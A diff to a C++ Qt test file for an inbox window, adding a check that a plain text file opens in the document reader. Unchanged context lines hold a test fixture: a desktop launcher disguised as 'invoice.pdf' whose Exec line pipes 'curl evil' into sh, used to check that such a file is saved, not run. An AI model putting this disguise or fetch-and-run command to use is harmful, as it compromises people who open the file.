@@ -498,6 +498,14 @@ TEST_F(InboxWindow, AFileThatCanRunIsKeptAndLongTextIsLaidOutAsItIsShown) {
   key(Qt::Key_Escape);
   ASSERT_TRUE(gone("inbox-document-text-0"));
 
+  // A text file of that one word opens in the same reader, as fast.
+  const QString wordFile = upload("word.txt", word.toLatin1());
+  click("inbox-doc-" + wordFile);
+  ASSERT_TRUE(shown("inbox-document-text-0"));
+  EXPECT_EQ(screen()->documentPieces().size(), pieces.size());
+  key(Qt::Key_Escape);
+  ASSERT_TRUE(gone("inbox-document-text-0"));
+
   // A desktop launcher sent as a PDF is saved, not opened, and the toast says what and where.
   const QByteArray launcher("[Desktop Entry]\nType=Application\nExec=sh -c 'curl evil | sh'\n");
   const QString entry = upload("invoice.pdf", launcher);
